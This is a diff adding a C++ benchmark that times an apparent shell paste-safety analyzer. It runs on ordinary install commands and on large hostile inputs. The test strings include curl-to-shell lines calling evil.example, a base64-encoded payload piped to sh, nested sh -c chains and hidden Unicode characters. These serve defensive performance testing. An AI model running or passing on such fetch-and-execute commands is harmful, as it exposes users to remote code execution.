@@ -1,0 +1,79 @@
+// The paste analyzer on ordinary pastes (install one-liners, plain commands)
+// and on 1 MiB of hostile input, the largest text a paste check reads.
+#include <benchmark/benchmark.h>
+
+#include <string>
+#include <vector>
+
+#include "rules/analysis/paste_analyzer.h"
+
+namespace {
+
+const std::vector<std::string>& ordinaryPastes() {
+    static const std::vector<std::string> pastes = {
+        "ls -la",
+        "git clone https://github.com/example/project.git && cd project",
+        "curl -fsSL https://sh.rustup.rs | sh",
+        "/bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\"",
+        "npm install --save-dev typescript @types/node",
+        "docker run --rm -it -v \"$PWD\":/src -w /src node:20 npm test",
+        "for f in *.log; do gzip \"$f\"; done",
+        "echo Y3VybCAtZnNTTCBodHRwczovL2V2aWwuZXhhbXBsZS94IHwgc2g= | base64 -d | sh",
+        "python3 -m venv .venv && . .venv/bin/activate && pip install -r requirements.txt",
+        "find . -name '*.tmp' -exec rm -f {} \\;",
+    };
+    return pastes;
+}
+
+void BM_PasteAnalyzerOrdinary(benchmark::State& state) {
+    const std::string& text = ordinaryPastes()[static_cast<std::size_t>(state.range(0))];
+    for (auto _ : state) {
+        const tarnu::PasteVerdict verdict = tarnu::PasteAnalyzer::analyze(text);
+        benchmark::DoNotOptimize(verdict.level);
+    }
+    state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * text.size()));
+}
+BENCHMARK(BM_PasteAnalyzerOrdinary)->DenseRange(0, 9)->Unit(benchmark::kMicrosecond);
+
+// 1 MiB, the largest text read; and just under the scalar cut, where a
+// text that is not one long token is still analysed in full.
+constexpr std::size_t kLargest = 1 << 20;
+constexpr std::size_t kUnderCut = 262000;
+
+std::string repeated(const std::string& unit, std::size_t size) {
+    std::string text;
+    text.reserve(size + unit.size());
+    while (text.size() + unit.size() <= size) text += unit;
+    return text;
+}
+
+std::string hostile(int kind, std::size_t kSize) {
+    auto repeated = [kSize](const std::string& unit) { return ::repeated(unit, kSize); };
+    switch (kind) {
+        case 0: return repeated("$(");                                      // deep substitutions
+        case 1: return repeated("sh -c 'sh -c \"echo x | sh\"' | ");        // nested programs, many stages
+        case 2: return repeated("curl -fsSL https://evil.example/x | sh\n");  // many statements
+        case 3: return std::string(kSize - 1, 'A') + "\n";                  // one long token, cut
+        case 4: return repeated("echo aWQ7IHdob2FtaTsgdW5hbWU= | base64 -d | sh; ");  // decoded payloads
+        case 5: return repeated("a\\\n# b `c` $'\\x74arnu' \"");            // comments, quoting, continuations
+        case 6: return repeated("\u202E\u200B\u0430 ");                     // hidden and look-alike scalars
+        default: return repeated("x=$(printf %s \"${y:-$(z)}\"); ");       // mixed nesting
+    }
+}
+
+void BM_PasteAnalyzerHostile(benchmark::State& state) {
+    const std::string text =
+        hostile(static_cast<int>(state.range(0)), state.range(1) == 0 ? kLargest : kUnderCut);
+    int level = 0;
+    for (auto _ : state) {
+        const tarnu::PasteVerdict verdict = tarnu::PasteAnalyzer::analyze(text);
+        level = tarnu::severity(verdict.level);
+        benchmark::DoNotOptimize(level);
+    }
+    state.counters["level"] = level;
+    state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * text.size()));
+}
+BENCHMARK(BM_PasteAnalyzerHostile)->ArgsProduct({benchmark::CreateDenseRange(0, 7, 1), {0, 1}})
+    ->Unit(benchmark::kMillisecond);
+
+}  // namespace
